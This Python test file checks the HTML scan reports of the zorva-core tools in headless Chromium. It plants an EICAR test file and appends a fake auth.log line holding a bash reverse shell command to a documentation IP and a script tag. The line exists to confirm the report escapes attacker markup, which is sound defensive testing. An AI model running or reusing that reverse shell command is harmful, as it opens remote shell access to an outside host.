"""End-to-end: HTML reports made by zorva-core-util from real zorva-core scan
logs of the demo tree, opened in headless Chromium."""
import html.parser
import os
import re
import shutil
import subprocess
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from zorvatest import CORE, SOURCE  # noqa: E402

BUILD = os.environ.get("ZORVA_BUILD_DIR", os.path.join(SOURCE, "build"))
UTIL = os.environ.get("ZORVA_UTIL", os.path.join(BUILD, "src", "util", "zorva-core-util"))
CHROMIUM = shutil.which("chromium") or "/usr/bin/chromium"
EICAR_MD5 = "44d88612fea8a8f36de82e1278abb02f"
# A log line an attacker controls: the log scan reports it with the markup in it.
INJECTED = ("Dec 15 00:10:30 web01 sudo:     root : TTY=pts/1 ; PWD=/root ; USER=root ; "
            "COMMAND=/bin/bash -c bash -i >& /dev/tcp/203.0.113.9/4444 0>&1 "
            "<script>document.title='owned'</script>")
HOSTS = ["web01", "db02", "mail<'03"]


class Node:
    def __init__(self, tag, attrs, parent):
        self.tag, self.attrs, self.parent, self.children, self.text = tag, dict(attrs), parent, [], ""

    def walk(self):
        yield self
        for c in self.children:
            yield from c.walk()

    def find_all(self, tag=None, **attrs):
        return [n for n in self.walk() if (tag is None or n.tag == tag)
                and all(n.attrs.get(k.rstrip("_")) == v for k, v in attrs.items())]

    def all_text(self):
        return self.text + "".join(c.all_text() for c in self.children)


class DomBuilder(html.parser.HTMLParser):
    VOID = {"br", "meta", "link", "img", "input", "hr"}

    def __init__(self):
        super().__init__(convert_charrefs=True)
        self.root = Node("#document", [], None)
        self.cur = self.root

    def handle_starttag(self, tag, attrs):
        n = Node(tag, attrs, self.cur)
        self.cur.children.append(n)
        if tag not in self.VOID:
            self.cur = n

    def handle_endtag(self, tag):
        n = self.cur
        while n is not None and n.tag != tag:
            n = n.parent
        if n is not None and n.parent is not None:
            self.cur = n.parent

    def handle_data(self, data):
        self.cur.children.append(Node("#text", [], self.cur))
        self.cur.children[-1].text = data


def dump_dom(path, profile):
    """The page's DOM after Chromium loaded it, parsed into Nodes."""
    out = subprocess.run(
        [CHROMIUM, "--headless", "--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run",
         "--disable-background-networking", "--disable-component-update", "--disable-sync",
         "--user-data-dir=" + profile, "--dump-dom", "file://" + os.path.abspath(path)],
        capture_output=True, timeout=120, check=True)
    b = DomBuilder()
    b.feed(out.stdout.decode("utf-8"))
    return b.root


def rows(table):
    return table.find_all("tr")


def section_table(dom, title):
    """The innermost table whose heading cell has the id `title`."""
    found = [t for t in dom.find_all("table") if t.find_all("th", id=title)]
    if not found:
        raise AssertionError("no table " + title)
    return found[-1]


class ReportTest(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        for prog in (CORE, UTIL, CHROMIUM):
            if not prog or not os.path.exists(prog):
                raise unittest.SkipTest(f"missing program {prog!r}")
        cls.tmp = tempfile.mkdtemp(prefix="zorva-report-e2e-")
        host = os.path.join(cls.tmp, "host")
        shutil.copytree(os.path.join(SOURCE, "demo", "host"), host, symlinks=True)
        subprocess.run([sys.executable, os.path.join(SOURCE, "demo", "plant_eicar.py"),
                        os.path.join(host, "home", "alice", "Downloads", "eicar.com")], check=True)
        with open(os.path.join(host, "var", "log", "auth.log"), "a") as f:
            f.write(INJECTED + "\n")
        cls.logdir = os.path.join(cls.tmp, "logs")
        os.makedirs(cls.logdir)
        cls.logs = []
        for i, name in enumerate(HOSTS):
            log = os.path.join(cls.logdir, f"scan-{i}.log")
            r = subprocess.run([CORE, "--nodoublecheck", "-a", "FileScan", "--sigma", "-p", host, "-l", log,
                                "--nocsv", "--overwrite-hostname", name],
                               capture_output=True, timeout=300, cwd=cls.tmp, env=dict(os.environ, TERM="dumb"))
            assert r.returncode == 0, r.stderr.decode(errors="replace")
            cls.logs.append(log)

    @classmethod
    def tearDownClass(cls):
        shutil.rmtree(cls.tmp, ignore_errors=True)

    def setUp(self):
        self.work = tempfile.mkdtemp(prefix="run-", dir=self.tmp)

    def util(self, *args):
        r = subprocess.run([UTIL, "report", *args], capture_output=True, timeout=300, cwd=self.work,
                           env=dict(os.environ, TERM="dumb"))
        return r.returncode, r.stdout.decode(errors="replace"), r.stderr.decode(errors="replace")

    def dom(self, page):
        return dump_dom(page, os.path.join(self.work, "chromium-profile"))

    def counts(self, out):
        """The per-log counts printed while parsing."""
        return [tuple(int(x) for x in m) for m in
                re.findall(r"\[ \] Counts: (\d+) alerts, (\d+) warnings, (\d+) notices, (\d+) infos, (\d+) errors",
                           out)]

    def level_lines(self, log, level):
        with open(log, encoding="ascii") as f:
            return [l for l in f if f" ZORVA: {level}: MODULE: " in l]

    def finding_notices(self, log):
        """Notice lines that are findings (not the run's own notes of modules Report and Result)."""
        return [l for l in self.level_lines(log, "Notice")
                if " MODULE: Report " not in l and " MODULE: Result " not in l]

    def test_single_log_report(self):
        rc, out, _ = self.util("--logfile", self.logs[0])
        self.assertEqual(rc, 0, out)
        page = self.logs[0][:-len(".log")] + ".htm"
        self.assertIn(f"[+] Report generated as '{page}'", out)
        dom = self.dom(page)
        self.assertEqual(dom.find_all("title")[0].all_text(), "Scan Report")

        info = {r.find_all("td")[0].all_text(): r.find_all("td")[1].all_text()
                for r in rows(section_table(dom, "Scan Information"))[1:]}
        self.assertEqual(info["Run on System"], "web01")
        self.assertEqual(info["Version"], "1.16.5")
        self.assertEqual(info["Log File Name"], "scan-0.log")
        self.assertEqual(info["Log Filters Applied"], "0")
        self.assertEqual(info["Run as user"], "root")

        alerts, warnings, notices, infos, errors = self.counts(out)[0]
        self.assertEqual(alerts, len(self.level_lines(self.logs[0], "Alert")))
        self.assertGreater(alerts, 5)
        stats = {r.find_all("td")[0].all_text(): int(r.find_all("td")[1].all_text())
                 for r in rows(section_table(dom, "Statistics"))[1:]}
        # The Notice total counts findings only.
        finding_notices = len(self.finding_notices(self.logs[0]))
        self.assertLess(finding_notices, notices)
        self.assertEqual(stats, {"Alerts": alerts, "Warnings": warnings, "Notice": finding_notices, "Info": infos,
                                 "Errors": errors})
        for title, n in (("Alerts", alerts), ("Warnings", warnings), ("Notices", finding_notices),
                         ("Errors", errors)):
            body = rows(section_table(dom, title))[1:]
            self.assertEqual(len(body), n, title)
            for i, r in enumerate(body, 1):
                cells = r.find_all("td")
                self.assertEqual(len(cells), 2)
                div = cells[0].find_all("div")[0]
                self.assertEqual(div.attrs["id"], title[:-1] + "-")
                self.assertEqual(div.all_text(), f"{title[:-1]} {i}")
            # Findings by score, highest first.
            scores = [int(m) for m in re.findall(r"\bSCORE: (-?\d+)", " ".join(
                r.find_all("td")[1].all_text() for r in body))]
            if title != "Errors":
                self.assertEqual(scores, sorted(scores, reverse=True), title)
        # Every link inside the page leads to an element that exists.
        for a in dom.find_all("a"):
            href = a.attrs.get("href", "")
            if href.startswith("#"):
                self.assertEqual(len(dom.find_all(id=href[1:])), 1, href)
        modules = {r.find_all("td")[0].all_text(): int(r.find_all("td")[1].all_text())
                   for r in rows(section_table(dom, "Modules"))[1:]}
        self.assertEqual(set(modules), {"Filescan", "LogScan"})
        self.assertEqual(len(section_table(dom, "Modules").find_all("a")), 2)
        # The signature base's revision as the scan logged it.
        self.assertRegex(info["Signature Database"], r"^[0-9a-f]{7}$|^unknown$")

        links = [a.attrs["href"] for a in dom.find_all("a") if a.attrs.get("target") == "_blank"]
        self.assertIn(f"https://www.virustotal.com/en/search/?query={EICAR_MD5}", links)

        # The attacker's markup is text, never an element.
        self.assertEqual(dom.find_all("script"), [])
        text = section_table(dom, "Alerts").all_text() + section_table(dom, "Warnings").all_text()
        self.assertIn("<script>document.title='owned'</script>", text)

    def test_multi_host_report(self):
        rc, out, _ = self.util("--logdir", self.logdir)
        self.assertEqual(rc, 0, out)
        self.assertIn("> 3 log files processed", out)
        self.assertIn("[+] Report generated as 'report.htm'", out)
        dom = self.dom(os.path.join(self.work, "report.htm"))
        counts = self.counts(out)
        table = rows(section_table(dom, "Scan Information"))
        # Column heads name what the numbers count.
        self.assertEqual([th.all_text() for th in table[1].find_all("th")],
                         ["Host", "Alerts", "Warnings", "Notices", "Infos", "Errors"])
        hosts = table[2:]
        self.assertEqual([r.find_all("td")[0].all_text() for r in hosts], HOSTS)
        for host, r, c, log in zip(HOSTS, hosts, counts, self.logs):
            cells = r.find_all("td")[1:]
            c = (c[0], c[1], len(self.finding_notices(log)), c[3], c[4])
            for level, cell, n in zip(("Alert", "Warning", "Notice", "Info", "Error"), cells, c):
                self.assertEqual(int(cell.all_text()), n)
                self.assertEqual(cell.attrs["class"], level if n else "value")
                if level == "Info":
                    self.assertEqual(cell.find_all("a"), [])  # Info lines are not listed
                else:
                    self.assertEqual(cell.find_all("a")[0].attrs["href"], f"#{level}-{host}")
            # The host's anchors lead to its first line of each listed level.
            for level, n in zip(("Alert", "Warning", "Notice"), c):
                self.assertGreaterEqual(len(dom.find_all("div", id=f"{level}-{host}")), 1 if n else 0)
        body = rows(section_table(dom, "Alerts"))[1:]
        self.assertEqual(len(body), sum(c[0] for c in counts))
        self.assertEqual(len(body[0].find_all("td")), 3)
        self.assertEqual(body[-1].find_all("td")[1].all_text(), HOSTS[-1])
        self.assertEqual(body[-1].find_all("div")[0].all_text(), f"Alert {len(body)}")
        self.assertEqual(dom.find_all("script"), [])

    def test_screenshot_of_three_hosts(self):
        """The page as a person sees it: Chromium renders the three-host
        report; the picture is kept beside the test's files (and, with
        ZORVA_REPORT_SCREENSHOT set, copied there for the README)."""
        rc, out, _ = self.util("--logdir", self.logdir)
        self.assertEqual(rc, 0, out)
        shot = os.path.join(self.work, "report.png")
        subprocess.run(
            [CHROMIUM, "--headless", "--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run",
             "--disable-background-networking", "--disable-component-update", "--disable-sync", "--hide-scrollbars",
             "--user-data-dir=" + os.path.join(self.work, "chromium-shot"), "--window-size=1400,1000",
             "--screenshot=" + shot, "file://" + os.path.join(self.work, "report.htm")],
            capture_output=True, timeout=120, check=True)
        with open(shot, "rb") as f:
            png = f.read()
        self.assertTrue(png.startswith(b"\x89PNG\r\n\x1a\n"))
        width, height = int.from_bytes(png[16:20], "big"), int.from_bytes(png[20:24], "big")
        self.assertEqual((width, height), (1400, 1000))
        self.assertGreater(len(png), 50000)  # a page with text, not a blank one
        target = os.environ.get("ZORVA_REPORT_SCREENSHOT")
        if target:
            shutil.copy(shot, target)

    def test_link_text_contrast(self):
        """Link text on its cell reaches a contrast of 4.5:1 (WCAG AA)."""
        rc, out, _ = self.util("--logdir", self.logdir)
        self.assertEqual(rc, 0, out)
        with open(os.path.join(self.work, "report.htm"), encoding="utf-8") as f:
            style = f.read().split("<style>")[1].split("</style>")[0]

        def color(selector, prop):
            found = None
            for sels, body in re.findall(r"([^{}]+)\{([^}]*)\}", style):
                if selector in [x.strip() for x in sels.split(",")]:
                    m = re.search(r"(?<![-\w])" + prop + r":\s*(#[0-9A-Fa-f]{3,6})", body)
                    if m:
                        found = m.group(1)
            return found

        def lum(hexcolor):
            h = hexcolor.lstrip("#")
            if len(h) == 3:
                h = "".join(c * 2 for c in h)
            ch = [int(h[i:i + 2], 16) / 255 for i in (0, 2, 4)]
            lin = [c / 12.92 if c <= 0.03928 else ((c + 0.055) / 1.055) ** 2.4 for c in ch]
            return 0.2126 * lin[0] + 0.7152 * lin[1] + 0.0722 * lin[2]

        def ratio(a, b):
            hi, lo = sorted((lum(a), lum(b)), reverse=True)
            return (hi + 0.05) / (lo + 0.05)

        white, dark = "#FFF", color(".Notice .anker", "color")
        cases = [(color("a", "color"), color(".value", "background"), "link in a value"),
                 (white, color(".Alert", "background"), "Alert cell link"),
                 (dark, color(".Warning", "background"), "Warning cell link"),
                 (dark, color(".Notice", "background"), "Notice cell link"),
                 (dark, color(".Error", "background"), "Error cell link"),
                 (dark, color(".toc", "background"), "module link"),
                 (dark, color(".value", "background"), "zero count link")]
        for fg, bg, what in cases:
            self.assertIsNotNone(fg, what)
            self.assertGreaterEqual(ratio(fg, bg), 4.5, what)

    def test_bad_input(self):
        with open(self.logs[0], encoding="ascii") as f:
            lines = f.readlines()
        # 60 logs of different hosts: the first 50 in lexical order, one warning.
        many = os.path.join(self.work, "many")
        os.makedirs(many)
        for i in range(60):
            with open(os.path.join(many, f"h{i:02d}.log"), "w") as f:
                f.writelines(l.replace("web01", f"h{i:02d}") for l in lines)
        rc, out, _ = self.util("--logdir", many, "--outfile", "many.htm")
        self.assertEqual(rc, 0, out)
        self.assertEqual(len(re.findall(r"Warning: \[!\] Only 50 reports can be combined with this utility \(", out)),
                         1, out)
        self.assertIn("> 50 log files processed", out)
        with open(os.path.join(self.work, "many.htm"), encoding="ascii") as f:
            page = f.read()
        self.assertIn("'hostkey'>h49<", page)
        self.assertNotIn("'hostkey'>h50<", page)

        # A line of 5,000 characters is reported with its number; the lines
        # after it still count.
        cut = os.path.join(self.work, "cut.log")
        with open(cut, "w") as f:
            f.writelines(lines[:40] + ["x" * 5000 + "\n"] + lines[40:])
        rc, out, _ = self.util("--logfile", cut)
        self.assertEqual(rc, 0, out)
        self.assertEqual(self.counts(out)[0][0], "".join(lines).count(" ZORVA: Alert: "))
        self.assertIn("Warning: [!] line 41 of log file '%s' is 5000 bytes long (4096 or more)" % cut, out)

        # Only unparsable files: one error each, no report, status 0.
        junk = os.path.join(self.work, "junk")
        os.makedirs(junk)
        for name, data in (("a.txt", b"hello\n"), ("b.bin", bytes(range(256))), ("c.log", b"")):
            with open(os.path.join(junk, name), "wb") as f:
                f.write(data)
        rc, out, _ = self.util("--logdir", junk)
        self.assertEqual(rc, 0, out)
        self.assertEqual(out.count("Error: [!] error while log file parsing"), 3, out)
        self.assertIn("Warning: > no files found that could be processed", out)
        self.assertFalse(os.path.exists(os.path.join(self.work, "report.htm")))

        # Filter files: an invalid expression ends the run; an empty line filters everything.
        for content, message in (("(unclosed\n", "error parsing regexp"), ("Alert\n\n", None)):
            filt = os.path.join(self.work, "filter.txt")
            with open(filt, "w") as f:
                f.write(content)
            rc, out, err = self.util("--logfile", self.logs[0], "--outfile", "f.htm", "--filter", filt)
            self.assertEqual(rc, 1, out + err)
            if message:
                self.assertIn(message, err)
            else:
                self.assertIn("Error: [!] error while log file parsing", out)
            self.assertFalse(os.path.exists(os.path.join(self.work, "f.htm")))

    def test_unreadable_directory(self):
        setpriv = shutil.which("setpriv")
        if not setpriv:
            self.skipTest("setpriv (util-linux) is needed to drop the right to read any directory")
        logs = os.path.join(self.work, "logs")
        os.makedirs(os.path.join(logs, "locked"))
        shutil.copy(self.logs[0], os.path.join(logs, "a.log"))
        shutil.copy(self.logs[1], os.path.join(logs, "locked", "b.log"))
        os.chmod(os.path.join(logs, "locked"), 0)
        try:
            # Without CAP_DAC_OVERRIDE and CAP_DAC_READ_SEARCH even root obeys the mode.
            r = subprocess.run([setpriv, "--bounding-set", "-dac_override,-dac_read_search",
                                "--inh-caps", "-dac_override,-dac_read_search", UTIL, "report", "--logdir", logs],
                               capture_output=True, timeout=300, cwd=self.work, env=dict(os.environ, TERM="dumb"))
        finally:
            os.chmod(os.path.join(logs, "locked"), 0o755)
        out = r.stdout.decode(errors="replace")
        self.assertEqual(r.returncode, 1, out)
        self.assertIn("Error: [!] directory does not exist or could not be walked", out)
        self.assertFalse(os.path.exists(os.path.join(self.work, "report.htm")))


if __name__ == "__main__":
    unittest.main()
